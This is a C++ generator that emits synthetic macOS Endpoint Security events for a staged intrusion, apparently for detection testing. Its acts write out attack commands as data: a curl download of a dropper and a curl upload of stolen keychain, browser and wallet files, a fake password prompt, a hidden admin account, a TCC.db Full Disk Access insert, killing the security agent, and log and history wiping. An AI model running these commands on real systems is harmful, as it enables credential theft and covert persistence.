// The sample incident itself: one fixed script on the generator. The script has
// no branch that depends on data, so the order of its steps (and of every tick
// in them) is the order of the draws, and so part of the output.

#include "Sample/SampleGenerator.h"

#include <array>

namespace SampleIncident {

namespace {

// The security vendor's agent: the machine's one Endpoint Security client.
constexpr std::string_view kAgentBundleID = "net.northwatch.sentinel";
constexpr std::string_view kAgentTeamID = "N8W3T5R2QX";

// The resolved form of the path. On macOS /tmp is a link to /private/tmp, so the command lines in
// the script say /tmp while the file events carry these constants.
constexpr std::string_view kDropper = "/private/tmp/.cache/softwareupdated";
constexpr std::string_view kStaging = "/private/tmp/.cache";
constexpr std::string_view kNode = "/Local/Default";
constexpr std::string_view kDatabase = "/var/db/dslocal/nodes/Default";

constexpr std::uint32_t kRoot = 0;
// Stands in both XProtect events, so that the detection and its remediation can be matched.
constexpr std::string_view kIncident = "B7C1D2E3-F4A5-4B6C-8D7E-9F0A1B2C3D4E";

// One row of the cast table. The pointer to member lets a single loop in gatherCast() fill a
// different Generator slot for each row.
struct CastMember {
    std::optional<Proc> Generator::*slot;
    std::string_view path;
    std::string_view signingID; // empty: derived from the path
    bool user; // the owner's session, else a root daemon
    double startOffset; // seconds before the story's first line
};

} // namespace

// The processes the intruder works through, each filled in by the act that
// starts it and read by the acts after it.
struct Intruder {
    Proc session; // the SSH session that logged in (act 4)
    Proc shell; // its login shell (act 4)
    Proc dropper; // the downloaded binary, running (act 6)
    Proc sudo; // the granted sudo (act 9)
    Proc rootShell; // the shell that sudo runs as root (act 9)
};

// Plays the acts in their one workable order. gatherCast() comes first because later acts call
// value() on its slots, and openTerminalLogin() must set the shell before the first routine().
void Generator::run()
{
    // The acts hand each other processes only through this struct and the Generator's own slots.
    // Nothing checks that a field was filled: logInOverSSH() must precede all users of the shell,
    // dropDropper() all users of the dropper, and escalateWithSudo() all users of the root shell.
    Intruder intruder;
    gatherCast();
    unlockScreen();
    openTerminalLogin();
    // Act 3, the owner's day.
    routine(t + 9600);
    guessSSHPasswords();
    logInOverSSH(intruder);
    discover(intruder);
    dropDropper(intruder);
    stealCredentials(intruder);
    persistAsUser(intruder);
    escalateWithSudo(intruder);
    createHiddenAdmin(intruder);
    enableHiddenAdmin(intruder);
    persistAsRoot(intruder);
    grantFullDiskAccess(intruder);
    killSecurityAgent(intruder);
    injectIntoSafari(intruder);
    installProfile(intruder);
    coverTracksAndLeave(intruder);
    // Act 17.
    routine(t + 3000);
    remediateWithXProtect();
    // Act 19: the day goes on; the dropper and the owner's processes never exit.
    routine(t + 1800);
}

// A command step: spawn, a short pause, the command's own actions as the new
// process, another pause, a clean exit.
void Generator::command(const Proc& parent, std::string_view path, std::vector<std::string> args,
    std::optional<std::uint32_t> uid, const std::function<void(const Proc&)>& actions)
{
    const Proc x = spawn(parent, path, std::move(args), {.uid = uid});
    tick(0.005, 0.05);
    // Calling an empty std::function throws, so a command without actions of its own skips this.
    // The actions run between the two pauses, which puts their events after the start and before
    // the exit.
    if (actions)
        actions(x);
    tick(0.01, 0.3);
    // The process ends with the call, so this helper suits only commands that no later step needs
    // alive. Long-lived processes are spawned directly.
    exit(x, 0);
}

// The copy of the dropper that the persistence items start.
std::string Generator::persistedCopy() const
{
    // The one source of this path. The file creation, both launch items, the privacy grant and the
    // XProtect events use it, which lets the analysis join them.
    return home + "/Library/Application Support/.helper/.updater";
}

// Background Task Management reports a launch item for the persisted copy.
void Generator::addLaunchItem(const Proc& instigator, int itemType, int uid, std::string_view url)
{
    // The reporting process is the Background Task Management daemon; the culprit appears only as
    // the instigator. The URL is written as given, so the caller must have escaped it.
    emit(btmAgent.value(), "btm_launch_item_add", 124,
        Json::object({
            {"instigator", procJSON(instigator)},
            {"app", nullptr},
            {"item",
                Json::object({
                    {"item_type", itemType},
                    {"legacy", true},
                    {"managed", false},
                    {"uid", uid},
                    {"item_url", url},
                    {"app_url", nullptr},
                })},
            {"executable_path", persistedCopy()},
        }));
}

// Act 0, the cast: processes that were running before the capture began. They
// are never forked or executed in it.
void Generator::gatherCast()
{
    const std::string agentPath = "/Library/SystemExtensions/7A1F3E2B-1C4D-4E5F-8A9B-0C1D2E3F4A5B/"
        + std::string(kAgentBundleID) + ".systemextension/Contents/MacOS/" + std::string(kAgentBundleID);
    // launchd has to stay the first row, because every later row takes its parent from that slot.
    // An empty signing ID keeps the one derived from the path.
    const std::array<CastMember, 11> cast = {{
        {&Generator::launchd, "/sbin/launchd", "com.apple.xpc.launchd", false, -259200},
        {&Generator::loginwindow, "/System/Library/CoreServices/loginwindow.app/Contents/MacOS/loginwindow",
            "com.apple.loginwindow", true, -259180},
        {&Generator::finder, "/System/Library/CoreServices/Finder.app/Contents/MacOS/Finder",
            "com.apple.finder", true, -259180},
        {&Generator::safari, "/Applications/Safari.app/Contents/MacOS/Safari", "com.apple.Safari", true,
            -7200},
        {&Generator::terminal, "/System/Applications/Utilities/Terminal.app/Contents/MacOS/Terminal",
            "com.apple.Terminal", true, -5400},
        {&Generator::sshd, "/usr/sbin/sshd", "", false, -259180},
        {&Generator::edr, agentPath, kAgentBundleID, false, -259180},
        {&Generator::xprotect,
            "/Library/Apple/System/Library/CoreServices/XProtect.app/Contents/MacOS/XProtectRemediatorSoma",
            "com.apple.XProtectFramework.plugins.Soma", false, -259180},
        {&Generator::tccd, "/System/Library/PrivateFrameworks/TCC.framework/Support/tccd", "", false,
            -259180},
        {&Generator::opendirectoryd, "/usr/libexec/opendirectoryd", "", false, -259180},
        {&Generator::btmAgent,
            "/System/Library/PrivateFrameworks/BackgroundTaskManagement.framework/Versions/A/Resources/"
            "backgroundtaskmanagementd",
            "", false, -259180},
    }};
    // The start offsets are negative seconds from here: -259200 is three days earlier, -7200 two
    // hours and -5400 an hour and a half. The clock itself does not move in this act.
    const Instant storyStart = t;
    for (const CastMember& member : cast) {
        const bool isLaunchd = member.slot == &Generator::launchd;
        Proc p;
        p.pid = isLaunchd ? 1 : allocPID();
        p.pv = ++nextPV;
        // Reads the slot that the first pass filled. Dereferencing it while it is empty would be
        // undefined behaviour.
        p.ppid = isLaunchd ? 0 : launchd->pid;
        p.parentPV = isLaunchd ? 0 : launchd->pv;
        p.path = std::string(member.path);
        // The agent is the one member with a developer signature and a team ID; the others are
        // signed as platform binaries.
        if (member.slot == &Generator::edr) {
            Sign::developer(std::string(kAgentBundleID), std::string(kAgentTeamID)).apply(p, member.path);
            p.esClient = true;
        } else {
            // apply() must come before the override: it sets the signing ID from the path, which a
            // table entry then replaces. In the opposite order the entry would be lost.
            Sign::platform().apply(p, member.path);
            if (!member.signingID.empty())
                p.signingID = std::string(member.signingID);
        }
        p.uid = member.user ? kUserID : kRoot;
        p.auid = member.user ? kUserID : kNoAuditUser;
        p.gid = 20;
        p.asid = member.user ? 100008 : 0;
        p.start = storyStart + member.startOffset;
        // launchd is left unset, and procJSON() then writes the process's own pid, which for
        // launchd is 1 as well.
        if (!isLaunchd)
            p.responsible = 1;
        // member.slot is evaluated before the ->* operator, so this assigns to the Generator's
        // member that the row names. The process is moved from and must not be read afterwards.
        this->*member.slot = std::move(p);
    }
}

// Act 1, screen unlock with Touch ID.
void Generator::unlockScreen()
{
    const std::string user(kUserName);
    const Proc& login = loginwindow.value();
    // The type and the name of the data member belong together: type 1 comes with touchid here,
    // type 0 with od in the password unlock of routine().
    emit(login, "authentication", 111,
        Json::object({
            {"success", true},
            {"type", 1},
            {"data",
                Json::object({{"touchid",
                    Json::object({
                        {"instigator", procJSON(login)},
                        {"touchid_mode", 0},
                        {"has_uid", true},
                        {"uid", Json::object({{"uid", 501}})},
                    })}})},
        }));
    tick(0.2, 0.4);
    // The session ID 257 is the one that routine() writes for its later lock and unlock, so all of
    // them refer to one graphical session.
    emit(login, "lw_session_unlock", 117, Json::object({{"username", user}, {"graphical_session_id", 257}}));
    tick(2, 4);
}

// Act 2, the owner opens a Terminal login.
void Generator::openTerminalLogin()
{
    const std::string user(kUserName);
    // login runs as root, and the shell it starts goes down to the owner's uid. Both sit on the
    // same terminal.
    const Proc loginProcess = spawn(
        terminal.value(), "/usr/bin/login", {"login", "-pf", user}, {.uid = kRoot, .tty = "/dev/ttys001"});
    tick(0.02, 0.05);
    emit(loginProcess, "login_login", 122,
        Json::object({
            {"success", true},
            {"failure_message", nullptr},
            {"username", user},
            {"has_uid", true},
            {"uid", Json::object({{"uid", 501}})},
        }));
    // Fills the slot from which routine() starts the developer's commands. The leading dash in the
    // argument is the Unix mark of a login shell.
    shell = spawn(loginProcess, "/bin/zsh", {"-zsh"}, {.uid = kUserID, .tty = "/dev/ttys001"});
    tick(1, 3);
}

// Act 4, password guessing over SSH...
void Generator::guessSSHPasswords()
{
    const std::string user(kUserName);
    // Seven of the twelve guesses name the real account wrenfold; the others try common names.
    // Each guess gets a session process of its own, which ends after the failure.
    const std::array<std::string_view, 12> guesses = {"admin", "root", "wrenfold", "wrenfold", "test",
        "wrenfold", "admin", "wrenfold", "wrenfold", "user", "wrenfold", "wrenfold"};
    const Proc& daemon = sshd.value();
    for (std::size_t i = 0; i < guesses.size(); ++i) {
        const std::string name(guesses[i]);
        const Proc session = spawn(
            daemon, "/usr/libexec/sshd-session", {"sshd-session: " + name + " [priv]"}, {.uid = kRoot});
        tick(1.5, 3.5);
        // sshResults: 1 "root denied", 9 "invalid user", 4 "failed (password)".
        const int result = name == "root" ? 1 : (name == "test" || name == "user") ? 9 : 4;
        // The uid object is written for every guess and counts only where has_uid is true, which
        // is the case for the owner's name alone.
        emit(session, "openssh_login", 120,
            Json::object({
                {"success", false},
                {"result_type", result},
                {"source_address_type", 1},
                {"source_address", kOrigin},
                {"username", name},
                {"has_uid", name == user},
                {"uid", Json::object({{"uid", 501}})},
            }));
        // A status in wait form, with the exit code in the high byte: 65280 = 255 * 256 means exit
        // code 255.
        exit(session, 65280);
        // A longer break follows each group of four guesses, that is after i = 3, 7 and 11.
        if (i % 4 == 3)
            tick(6, 12);
        else
            tick(2, 6);
        // At i = 0, 5 and 10 ordinary system activity falls between the guesses, so the failures
        // do not stand in one unbroken run.
        if (i % 5 == 0)
            background();
    }
    tick(30, 60);
}

// ...then the guessed login, and its shell.
void Generator::logInOverSSH(Intruder& intruder)
{
    const std::string user(kUserName);
    const Proc remote = spawn(
        sshd.value(), "/usr/libexec/sshd-session", {"sshd-session: " + user + " [priv]"}, {.uid = kRoot});
    tick(1, 2);
    emit(remote, "openssh_login", 120,
        Json::object({
            {"success", true},
            {"result_type", 2},
            {"source_address_type", 1},
            {"source_address", kOrigin},
            {"username", user},
            {"has_uid", true},
            {"uid", Json::object({{"uid", 501}})},
        }));
    // The session drops to the user after authentication; no line shows it.
    Proc remoteUser = remote;
    // Only this copy changes. It has the same pid as the root session and serves as the parent of
    // the shell, while the original is kept for the logout.
    remoteUser.uid = kUserID;
    remoteUser.auid = kUserID;
    // Differs from the owner's audit session 100008, so what is done over SSH can be told apart
    // from the owner's work under the same uid.
    remoteUser.asid = 100044;
    // Stored with its root identity, because coverTracksAndLeave() writes the logout and the exit
    // as this process.
    intruder.session = remote;
    intruder.shell = spawn(remoteUser, "/bin/zsh", {"-zsh"}, {.uid = kUserID, .tty = "/dev/ttys004"});
    tick(3, 6);
}

// Act 5, discovery.
void Generator::discover(const Intruder& intruder)
{
    // The first word of each entry is the full path to run; the others are passed on as arguments.
    const std::array<std::vector<std::string>, 7> discovery = {{
        {"/usr/bin/whoami"},
        {"/usr/bin/id"},
        {"/usr/bin/sw_vers"},
        {"/usr/bin/uname", "-a"},
        {"/usr/bin/csrutil", "status"},
        {"/usr/bin/dscl", ".", "-list", "/Users"},
        {"/usr/sbin/system_profiler", "SPHardwareDataType"},
    }};
    for (const auto& words : discovery) {
        // A copy, so that moving it into command() leaves the path in words intact. Its first word
        // is cut to the bare name: /usr/bin/whoami is run with the argument whoami.
        std::vector<std::string> args = words;
        args.front() = std::string(lastComponent(words.front()));
        command(intruder.shell, words.front(), std::move(args));
        tick(2, 7);
    }
}

// Act 6, the dropper: fetched, made executable, freed of quarantine, started.
void Generator::dropDropper(Intruder& intruder)
{
    const Proc& z = intruder.shell;
    const std::string dropperURL = "http://" + std::string(kServer) + "/a/update";
    command(z, "/bin/mkdir", {"mkdir", "-p", "/tmp/.cache"}, std::nullopt,
        [&](const Proc& x) { create(x, kStaging, 493); });
    tick(2, 4);
    // The file arrives with mode 420, octal 644, and so cannot be executed yet; the chmod step
    // below changes that.
    command(z, "/usr/bin/curl", {"curl", "-fsSL", dropperURL, "-o", "/tmp/.cache/softwareupdated"},
        std::nullopt, [&](const Proc& x) { writeNewFile(x, kDropper, 420, 2418112); });
    tick(1, 3);
    command(z, "/bin/chmod", {"chmod", "+x", "/tmp/.cache/softwareupdated"}, std::nullopt,
        [&](const Proc& x) { setMode(x, kDropper); });
    tick(1, 2);
    command(z, "/usr/bin/xattr", {"xattr", "-d", "com.apple.quarantine", "/tmp/.cache/softwareupdated"},
        std::nullopt, [&](const Proc& x) { removeQuarantine(x, kDropper); });
    tick(2, 4);
    // Spawned directly, because command() would end it at once, and the dropper must live on for
    // the credential theft, the user persistence and the Safari injection.
    intruder.dropper = spawn(z, kDropper, {std::string(kDropper), "--silent"},
        {.sign = Sign::unsigned_(), .cwd = std::string(kStaging)});
    tick(0.5, 1);
}

// Act 7, credential theft by the dropper: a fake password prompt, the
// keychain, browser and wallet files, an archive, an upload.
void Generator::stealCredentials(const Intruder& intruder)
{
    const Proc& m = intruder.dropper;
    const std::string uploadURL = "http://" + std::string(kServer) + "/u/7a1f";
    // No actions are passed: the false prompt shows only in the arguments of osascript. The pause
    // after it leaves the owner time to type.
    command(m, "/usr/bin/osascript",
        {"osascript", "-e",
            "display dialog \"macOS needs your password to finish installing Software Update.\" default "
            "answer "
            "\"\" with title \"System Preferences\" with icon caution with hidden answer"});
    tick(8, 20);
    command(m, "/usr/bin/security", {"security", "find-generic-password", "-ga", "Chrome", "-w"});
    tick(1, 2);
    // Paths below the home directory. The dropper opens these files itself and not through a
    // child, so the events name the unsigned binary directly. It only reads: the close gets false
    // here, where closes after a write get true.
    for (const std::string_view suffix : {
             "/Library/Keychains/login.keychain-db",
             "/Library/Application Support/Google/Chrome/Default/Login Data",
             "/Library/Application Support/Google/Chrome/Default/Cookies",
             "/Library/Application Support/Firefox/Profiles/x1y2z3.default-release/logins.json",
             "/Library/Application Support/Exodus/exodus.wallet/seed.seco",
             "/Library/Group Containers/group.com.apple.notes/NoteStore.sqlite",
         }) {
        const std::string file = home + std::string(suffix);
        open(m, file, 1);
        tick(0.05, 0.3);
        close(m, file, false);
        tick(0.05, 0.2);
    }
    command(m, "/usr/bin/ditto",
        {"ditto", "-c", "-k", "--sequesterRsrc", "/tmp/.cache/c", "/tmp/.cache/out.zip"}, std::nullopt,
        [&](const Proc& x) { stageArchive(x, kStaging); });
    tick(1, 2);
    // The upload names the archive that ditto has just made, which ties the two commands together.
    command(m, "/usr/bin/curl", {"curl", "-s", "-X", "POST", "-F", "f=@/tmp/.cache/out.zip", uploadURL});
    tick(4, 9);
}

// Act 8, persistence as the user: a hidden copy of the dropper and a launch
// agent that starts it.
void Generator::persistAsUser(const Intruder& intruder)
{
    const Proc& m = intruder.dropper;
    const std::string agentPlist = home + "/Library/LaunchAgents/com.apple.softwareupdate.agent.plist";
    // Mode 493 is octal 755, so the copy can be executed.
    create(m, persistedCopy(), 493);
    tick(0.01, 0.02);
    // Links the copy to its source, which the create event alone does not show. The directory and
    // the name are spelled out here and must stay in step with persistedCopy().
    emit(m, "copyfile", 110,
        Json::object({
            {"source", fileJSON(kDropper, FileKind::regular)},
            {"target_file", nullptr},
            {"target_dir", fileJSON(home + "/Library/Application Support/.helper", FileKind::directory)},
            {"target_name", ".updater"},
            {"mode", 493},
            {"flags", 0},
        }));
    tick(0.1, 0.3);
    // The plist is written before launchctl and the launch item event refer to it.
    writeNewFile(m, agentPlist, 420, 612);
    tick(0.2, 0.6);
    command(m, "/bin/launchctl", {"launchctl", "bootstrap", "gui/501", agentPlist});
    tick(0.1, 0.3);
    std::string agentURL = "file://";
    // Escapes spaces only, turning "a b" into "a%20b". A path with other characters that a URL
    // reserves would need more than this.
    for (const char c : agentPlist) {
        if (c == ' ')
            agentURL += "%20";
        else
            agentURL.push_back(c);
    }
    // Type 3 with uid 501 is the user's launch agent; persistAsRoot() passes type 4 with uid 0 for
    // its daemon.
    addLaunchItem(m, 3, 501, agentURL);
    tick(20, 40);
}

// Act 9, privilege escalation: a rejected sudo, then a granted one that runs
// the intruder's root shell.
void Generator::escalateWithSudo(Intruder& intruder)
{
    const std::string user(kUserName);
    const Proc& z = intruder.shell;
    // One body for both attempts: the flag sets success and decides whether reject_info is null or
    // an object. The names and ids stay the same, so the two events differ in just the outcome and
    // the command.
    const auto sudoBody = [&](bool success, std::string_view commandLine) {
        return Json::object({
            {"success", success},
            {"reject_info",
                success ? Json(nullptr)
                        : Json::object({
                            {"plugin_name", "sudoers_policy"},
                            {"plugin_type", 1},
                            {"failure_message", "incorrect password attempt"},
                        })},
            {"has_from_uid", true},
            {"from_uid", Json::object({{"uid", 501}})},
            {"from_username", user},
            {"has_to_uid", true},
            {"to_uid", Json::object({{"uid", 0}})},
            {"to_username", "root"},
            {"command", commandLine},
        });
    };
    const Proc sudo1 = spawn(z, "/usr/bin/sudo", {"sudo", "-S", "/bin/sh", "-c", "id"}, {.uid = kRoot});
    tick(2, 3);
    emit(sudo1, "sudo", 131, sudoBody(false, "/bin/sh -c id"));
    // 256 = 1 * 256 in wait form, which is exit code 1.
    exit(sudo1, 256);
    tick(10, 20);
    // Left running, as sudo waits for its command; coverTracksAndLeave() ends it after the root
    // shell.
    intruder.sudo = spawn(z, "/usr/bin/sudo", {"sudo", "-S", "/bin/sh", "/tmp/.cache/i.sh"}, {.uid = kRoot});
    tick(1, 2);
    emit(intruder.sudo, "sudo", 131, sudoBody(true, "/bin/sh /tmp/.cache/i.sh"));
    // Parent of the intruder's root commands in the acts that follow. Its arguments repeat the
    // command that the sudo event reported.
    intruder.rootShell = spawn(intruder.sudo, "/bin/sh", {"/bin/sh", "/tmp/.cache/i.sh"}, {.uid = kRoot});
    tick(0.5, 1);
}

// Act 10, the hidden administrator "support", written by opendirectoryd with
// each dscl or dseditgroup process as instigator: first the record and its
// attributes...
void Generator::createHiddenAdmin(const Intruder& intruder)
{
    const Proc& w = intruder.rootShell;
    const Proc& directory = opendirectoryd.value();
    {
        const Proc x = spawn(w, "/usr/bin/dscl", {"dscl", ".", "-create", "/Users/support"}, {.uid = kRoot});
        tick(0.1, 0.2);
        // opendirectoryd is the acting process, since it does the write. Who asked for the account
        // can be read only from the instigator, so dscl must still be running when this is emitted
        // and exits afterwards.
        emit(directory, "od_create_user", 141,
            Json::object({
                {"instigator", procJSON(x)},
                {"error_code", 0},
                {"user_name", "support"},
                {"node_name", kNode},
                {"db_path", kDatabase},
            }));
        exit(x, 0);
        tick(0.3, 0.8);
    }
    // One dscl run and one event for each attribute. The UniqueID 502 is also the uid that
    // kAccounts gives to support, so the two have to change together. IsHidden keeps the account
    // out of the login window's list.
    for (const auto& [attribute, value] : std::array<std::pair<std::string_view, std::string_view>, 4>{{
             {"UniqueID", "502"},
             {"IsHidden", "1"},
             {"UserShell", "/bin/zsh"},
             {"NFSHomeDirectory", "/var/support"},
         }}) {
        const Proc x = spawn(w, "/usr/bin/dscl",
            {"dscl", ".", "-create", "/Users/support", std::string(attribute), std::string(value)},
            {.uid = kRoot});
        tick(0.05, 0.1);
        // The count of 1 goes with the one-element array below it.
        emit(directory, "od_attribute_value_add", 140,
            Json::object({
                {"instigator", procJSON(x)},
                {"error_code", 0},
                {"record_type", 0},
                {"record_name", "support"},
                {"attribute_name", attribute},
                {"attribute_value_count", 1},
                {"attribute_values", Json::array({value})},
                {"node_name", kNode},
                {"db_path", kDatabase},
            }));
        exit(x, 0);
        tick(0.2, 0.5);
    }
}

// ...then its password and its membership of the admin group.
void Generator::enableHiddenAdmin(const Intruder& intruder)
{
    const Proc& w = intruder.rootShell;
    const Proc& directory = opendirectoryd.value();
    {
        // Asterisks take the place of the password in the arguments, and the event reports the
        // change without any password.
        const Proc x = spawn(
            w, "/usr/bin/dscl", {"dscl", ".", "-passwd", "/Users/support", "********"}, {.uid = kRoot});
        tick(0.1, 0.2);
        emit(directory, "od_modify_password", 135,
            Json::object({
                {"instigator", procJSON(x)},
                {"error_code", 0},
                {"account_type", 0},
                {"account_name", "support"},
                {"node_name", kNode},
                {"db_path", kDatabase},
            }));
        exit(x, 0);
        tick(0.3, 0.6);
    }
    {
        // Comes last, because the account must exist before it can join a group. This step makes
        // it an administrator.
        const Proc x = spawn(w, "/usr/sbin/dseditgroup",
            {"dseditgroup", "-o", "edit", "-a", "support", "-t", "user", "admin"}, {.uid = kRoot});
        tick(0.1, 0.2);
        emit(directory, "od_group_add", 132,
            Json::object({
                {"instigator", procJSON(x)},
                {"error_code", 0},
                {"group_name", "admin"},
                {"member",
                    Json::object({
                        {"member_type", 0},
                        {"member_value", Json::object({{"name", "support"}})},
                    })},
                {"node_name", kNode},
                {"db_path", kDatabase},
            }));
        exit(x, 0);
        tick(2, 5);
    }
}

// Act 11, persistence as root: a launch daemon.
void Generator::persistAsRoot(const Intruder& intruder)
{
    const Proc& w = intruder.rootShell;
    const std::string daemonPlist = "/Library/LaunchDaemons/com.apple.sysmond.plist";
    // Not run through command(), since the pauses here differ. cp, not the shell, is the process
    // that writes the plist.
    const Proc x = spawn(w, "/bin/cp", {"cp", "/tmp/.cache/d.plist", daemonPlist}, {.uid = kRoot});
    tick(0.01, 0.03);
    writeNewFile(x, daemonPlist, 420, 701);
    exit(x, 0);
    tick(0.2, 0.4);
    // cp has already exited, so the root shell is named as the instigator. The path holds no space
    // and needs no escaping for the URL.
    addLaunchItem(w, 4, 0, "file://" + daemonPlist);
    tick(1, 3);
}

// Act 12, Full Disk Access for the persisted copy, straight into the privacy
// database.
void Generator::grantFullDiskAccess(const Intruder& intruder)
{
    const std::string persisted = persistedCopy();
    const std::string database = "/Library/Application Support/com.apple.TCC/TCC.db";
    // The statement shows up only among the arguments of sqlite3. It names the persisted copy, the
    // same path that the privacy event below reports.
    const std::string query = "INSERT OR REPLACE INTO access VALUES('kTCCServiceSystemPolicyAllFiles','"
        + persisted + "',1,2,4,1,NULL,NULL,0,'UNUSED',NULL,0,1700000000,NULL,NULL,'UNUSED',0)";
    const Proc x
        = spawn(intruder.rootShell, "/usr/bin/sqlite3", {"sqlite3", database, query}, {.uid = kRoot});
    tick(0.05, 0.1);
    // The flags are 3, read and write, where the plain reads elsewhere pass 1.
    open(x, database, 3);
    tick(0.1, 0.2);
    // Written while sqlite3 still has the database open, with sqlite3 as the instigator. The
    // client is identified by its path, hence identity type 1, where the app in routine() has a
    // bundle ID and type 0.
    emit(tccd.value(), "tcc_modify", 147,
        Json::object({
            {"service", "kTCCServiceSystemPolicyAllFiles"},
            {"identity", persisted},
            {"identity_type", 1},
            {"update_type", 1},
            {"instigator_token", token(x)},
            {"instigator", procJSON(x)},
            {"responsible_token", nullptr},
            {"responsible", nullptr},
            {"right", 2},
            {"reason", 4},
        }));
    // true because the database was changed, unlike the closes after the credential reads.
    close(x, database, true);
    exit(x, 0);
    tick(2, 4);
}

// Act 13, the security agent is killed.
void Generator::killSecurityAgent(const Intruder& intruder)
{
    const Proc& agent = edr.value();
    // The pid comes from the cast entry, so the argument of kill and the target of the signal
    // event name the same process.
    const Proc x
        = spawn(intruder.rootShell, "/bin/kill", {"kill", "-9", std::to_string(agent.pid)}, {.uid = kRoot});
    tick(0.01, 0.02);
    emit(x, "signal", 31,
        Json::object({{"sig", 9}, {"target", procJSON(agent)}, {"instigator", procJSON(x)}}));
    exit(x, 0);
    tick(0.02, 0.05);
    // The agent's end follows a moment after kill has finished, so the signal stands before the
    // exit it causes. Swapping the two would break that order in the capture.
    exit(agent, 2304);
    tick(3, 8);
}

// Act 14, the dropper opens Safari's task port and injects a thread.
void Generator::injectIntoSafari(const Intruder& intruder)
{
    const Proc& m = intruder.dropper;
    // Obtaining the task port comes first, since creating a thread in another process depends on
    // it. The dropper does both itself, without a child process.
    emit(m, "get_task", 16, Json::object({{"target", procJSON(safari.value())}, {"type", 0}}));
    tick(0.01, 0.05);
    // Safari is serialised again instead of reusing the earlier text, because the clock has moved
    // and the file times in the process object follow it.
    emit(m, "remote_thread_create", 97,
        Json::object({{"target", procJSON(safari.value())}, {"thread_state", nullptr}}));
    tick(5, 10);
}

// Act 15, a configuration profile.
void Generator::installProfile(const Intruder& intruder)
{
    const Proc x = spawn(intruder.rootShell, "/usr/bin/profiles",
        {"profiles", "install", "-path", "/tmp/.cache/settings.mobileconfig"}, {.uid = kRoot});
    tick(0.3, 0.8);
    // The profile's own strings claim to come from Apple. Its real origin shows in the instigator,
    // whose arguments name a file in the staging directory.
    emit(x, "profile_add", 126,
        Json::object({
            {"instigator", procJSON(x)},
            {"is_update", false},
            {"instigator_token", token(x)},
            {"profile",
                Json::object({
                    {"identifier", "com.apple.softwareupdate.settings"},
                    {"uuid", "9F3C2A1B-7D6E-4F5A-8B9C-0D1E2F3A4B5C"},
                    {"install_source", 1},
                    {"organization", "Apple Inc."},
                    {"display_name", "macOS Update Settings"},
                    {"scope", "System"},
                })},
        }));
    exit(x, 0);
    tick(2, 5);
}

// Act 16, covering tracks and leaving.
void Generator::coverTracksAndLeave(const Intruder& intruder)
{
    const std::string user(kUserName);
    const Proc& w = intruder.rootShell;
    const Proc& z = intruder.shell;
    // The uid is given explicitly for the root commands, while those of the login shell below pass
    // none.
    command(w, "/usr/bin/log", {"log", "erase", "--all"}, kRoot);
    tick(1, 2);
    // The arguments use /var/log and the events /private/var/log, because /var is a link on macOS.
    command(
        w, "/bin/rm", {"rm", "-f", "/var/log/system.log", "/var/log/install.log"}, kRoot, [&](const Proc& x) {
            unlink(x, "/private/var/log/system.log");
            tick(0.001, 0.003);
            unlink(x, "/private/var/log/install.log");
        });
    // Processes end from the inside out: the root shell before its sudo, and later the login shell
    // before its SSH session. No process is left with a parent that has already gone.
    exit(w, 0);
    exit(intruder.sudo, 0);
    tick(2, 3);
    command(z, "/bin/rm", {"rm", "-f", home + "/.zsh_history"}, std::nullopt,
        [&](const Proc& x) { unlink(x, home + "/.zsh_history"); });
    tick(1, 2);
    // Only the archive is unlinked: i.sh was never written.
    command(z, "/bin/rm", {"rm", "-rf", "/tmp/.cache/out.zip", "/tmp/.cache/i.sh"}, std::nullopt,
        [&](const Proc& x) { unlink(x, std::string(kStaging) + "/out.zip"); });
    tick(1, 2);
    exit(z, 0);
    // Written by the same process that logged in, before it exits, so that login and logout can be
    // paired by pid.
    emit(intruder.session, "openssh_logout", 121,
        Json::object({
            {"source_address_type", 1},
            {"source_address", kOrigin},
            {"username", user},
            {"uid", 501},
        }));
    exit(intruder.session, 0);
}

// Act 18, XProtect finds and removes the persisted copy.
void Generator::remediateWithXProtect()
{
    const std::string persisted = persistedCopy();
    const Proc& remediator = xprotect.value();
    // Detection first, then remediation a moment later, joined by the incident identifier and the
    // path. Both concern the hidden copy, not the dropper in the staging directory.
    emit(remediator, "xp_malware_detected", 112,
        Json::object({
            {"signature_version", "5310"},
            {"malware_identifier", "MACOS.SOMA.AMOS"},
            {"incident_identifier", kIncident},
            {"detected_path", persisted},
            {"detected_executable", persisted},
        }));
    tick(1, 3);
    // The deletion is reported only here, with no unlink event beside it, so whoever follows the
    // life of the file has to read this event too.
    emit(remediator, "xp_malware_remediated", 113,
        Json::object({
            {"signature_version", "5310"},
            {"malware_identifier", "MACOS.SOMA.AMOS"},
            {"incident_identifier", kIncident},
            {"action_type", "path_delete"},
            {"success", true},
            {"result_description", "Deleted"},
            {"remediated_path", persisted},
            {"remediated_process_audit_token", nullptr},
        }));
}

} // namespace SampleIncident
